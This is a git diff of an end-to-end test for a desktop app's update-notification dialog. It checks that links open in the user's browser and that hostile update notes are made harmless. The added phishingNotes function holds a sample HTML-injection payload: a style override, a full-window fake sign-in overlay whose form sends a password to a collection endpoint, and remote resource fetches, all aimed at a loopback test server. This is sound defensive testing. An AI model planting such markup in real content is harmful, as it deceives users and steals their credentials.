@@ -1,25 +1,40 @@
 // End-to-end: the notification centre of the real program. A link in the update notes opens in the
-// user's browser and the window stays on the page.
+// user's browser and the window stays on the page; hostile notes neither restyle nor cover the window
+// and make it send nothing.
 import assert from 'node:assert/strict';
 import { existsSync, readFileSync } from 'node:fs';
+import { createServer } from 'node:http';
 import { test } from 'node:test';
 import { setTimeout as sleep } from 'node:timers/promises';
 
-import { App, by } from './app_driver.mjs';
+import { App, ENTER, by } from './app_driver.mjs';
 import { openedLinksFile } from './webdriver.mjs';
 
 const COMMITS = ['abc1234def', 'fed9876cba'].map((sha) => ({ sha, url: `https://code.example.test/commit/${sha}` }));
 const NOTES = COMMITS.map(({ sha, url }) => `### ${sha.slice(0, 7)}\n\n修复 ${sha}\n\n[查看此提交](${url})`).join('\n\n---\n\n');
 
-const NOTICE = {
+const notice = (body) => ({
   id: 'app-update:0.7.18',
   type: 'app-update',
   title: '发现新版本 0.7.18',
   summary: '当前版本 0.7.16，点击查看更新内容。',
   createdAt: '2026-12-20T08:05:00.000Z',
   read: false,
-  updateInfo: { currentVersion: '0.7.16', latestVersion: '0.7.18', body: NOTES, checkedAt: '2026-12-20T08:05:00.000Z' },
-};
+  updateInfo: { currentVersion: '0.7.16', latestVersion: '0.7.18', body, checkedAt: '2026-12-20T08:05:00.000Z' },
+});
+
+// Opens the dialog of one stored notice whose notes are `body`.
+async function showNotes(app, body) {
+  await app.submitAuthForm('xiaoming', 'secret1', '创建并开始记录');
+  await app.find(by.heading('全部事项'));
+  await app.page.execute(`localStorage.setItem('tessoly:notifications', ${JSON.stringify(JSON.stringify([notice(body)]))})`);
+  await app.page.execute('location.reload()');
+  await app.find(by.heading('全部事项'));
+  await app.click(by.button('通知'));
+  await app.find(by.text('1 条未读'));
+  await app.click(by.text('发现新版本 0.7.18'));
+  await app.find(by.text('更新内容'));
+}
 
 async function openedLinks(home, count) {
   const file = openedLinksFile(home);
@@ -33,16 +48,7 @@ async function openedLinks(home, count) {
 test("every 查看此提交 link of the update notes opens in the user's browser, never in the window", async () => {
   const app = await App.launch();
   try {
-    await app.submitAuthForm('xiaoming', 'secret1', '创建并开始记录');
-    await app.find(by.heading('全部事项'));
-    await app.page.execute(`localStorage.setItem('tessoly:notifications', ${JSON.stringify(JSON.stringify([NOTICE]))})`);
-    await app.page.execute('location.reload()');
-    await app.find(by.heading('全部事项'));
-
-    await app.click(by.button('通知'));
-    await app.find(by.text('1 条未读'));
-    await app.click(by.text('发现新版本 0.7.18'));
-    await app.find(by.text('更新内容'));
+    await showNotes(app, NOTES);
     const link = '//*[contains(@class,"update-notes")]//a[normalize-space()="查看此提交"]';
     await app.find(link);
     const ids = (await app.page.call('POST', '/elements', { using: 'xpath', value: link })).map(Object.values).flat();
@@ -56,6 +62,88 @@ test("every 查看此提交 link of the update notes opens in the user's browser
     await app.click(by.button('暂不更新'));
     await app.waitGone('//*[contains(@class,"update-dialog")]');
   } finally {
+    await app.dispose();
+  }
+});
+
+// Notes that tried to hide the sidebar, cover the window with a sign-in prompt whose form sends the
+// password away, and fetch remote images, a poster and a style sheet, all from a loopback server.
+function phishingNotes(base) {
+  return [
+    '### 重要更新',
+    '',
+    `<style>@import url("${base}/import.css"); .sidebar { display: none !important } body { background: red !important }</style>`,
+    `<link rel="stylesheet" href="${base}/sheet.css">`,
+    `<div class="update-backdrop" style="position:fixed;inset:0;z-index:9999;background:#fff url(${base}/bg.png)">`,
+    `<form action="${base}/collect" method="get"><p>登录已过期，请重新输入密码</p>`,
+    '<input type="password" name="password" value="hunter22" autofocus><button type="submit">登录</button></form></div>',
+    '',
+    `<img src="${base}/pixel.png" alt="图"> <video poster="${base}/poster.png" src="${base}/clip.mp4"></video>`,
+    '',
+    `![远程图](${base}/markdown.png)`,
+    '',
+    '- 修复了若干问题',
+  ].join('\n');
+}
+
+test('hostile update notes show as text in the dialog: no overlay, no style change, nothing sent', async () => {
+  const asked = [];
+  const server = createServer((request, response) => {
+    asked.push(request.url);
+    response.end();
+  });
+  await new Promise((resolve) => server.listen(0, '127.0.0.1', resolve));
+  const app = await App.launch();
+  try {
+    const looks = () =>
+      app.page.execute(`const sidebar = getComputedStyle(document.querySelector('.sidebar'));
+        return [sidebar.display, sidebar.visibility, getComputedStyle(document.body).backgroundColor];`);
+    await showNotes(app, '暂无');
+    const before = await looks();
+    await app.click(by.button('暂不更新'));
+    await app.waitGone('//*[contains(@class,"update-dialog")]');
+
+    await app.page.execute(`localStorage.setItem('tessoly:notifications', ${JSON.stringify(
+      JSON.stringify([notice(phishingNotes(`http://127.0.0.1:${server.address().port}`))]),
+    )})`);
+    await app.page.execute('location.reload()');
+    await app.find(by.heading('全部事项'));
+    await app.click(by.button('通知'));
+    await app.click(by.text('发现新版本 0.7.18'));
+    const notes = '//*[contains(@class,"update-notes")]';
+    await app.find(`${notes}//h3[normalize-space()="重要更新"]`);
+    await app.find(`${notes}//li[normalize-space()="修复了若干问题"]`);
+
+    // The text stays; nothing that could take the window over does.
+    const found = await app.page.execute(`const notes = document.querySelector('.update-notes');
+      return {
+        kinds: [...notes.querySelectorAll('style, link, form, input, button, img, video, [style], [class]')].map((e) => e.tagName),
+        backdrops: document.querySelectorAll('.update-backdrop').length,
+        // What the pointer reaches at the window's centre and corners is the dialog or its backdrop.
+        covered: [[0.5, 0.5], [0.02, 0.02], [0.98, 0.98], [0.1, 0.5]].map(([x, y]) => {
+          const hit = document.elementFromPoint(innerWidth * x, innerHeight * y);
+          return !!hit && (hit.closest('.update-dialog') ? 'dialog' : hit.classList.contains('update-backdrop') ? 'backdrop' : hit.className);
+        }),
+      };`);
+    assert.deepEqual(found.kinds, []);
+    assert.equal(found.backdrops, 1);
+    assert.deepEqual(found.covered, ['dialog', 'backdrop', 'backdrop', 'backdrop']);
+    assert.match(await app.text(notes), /登录已过期，请重新输入密码/);
+    assert.deepEqual(await looks(), before);
+
+    // Enter where the password field would have been submits nothing; the window stays on its page.
+    await app.click(`${notes}//*[contains(normalize-space(), "登录已过期")]`);
+    await app.press(ENTER);
+    await sleep(1500);
+    assert.deepEqual(asked, []);
+    assert.ok(!existsSync(openedLinksFile(app.dataHome)), 'no address reached the web browser');
+    assert.match(await app.page.execute('return location.href'), /^tessoly:\/\/localhost\//);
+    await app.click(by.button('暂不更新'));
+    await app.waitGone('//*[contains(@class,"update-dialog")]');
+    assert.deepEqual(await looks(), before);
+  } finally {
+    server.closeAllConnections();
+    server.close();
     await app.dispose();
   }
 });
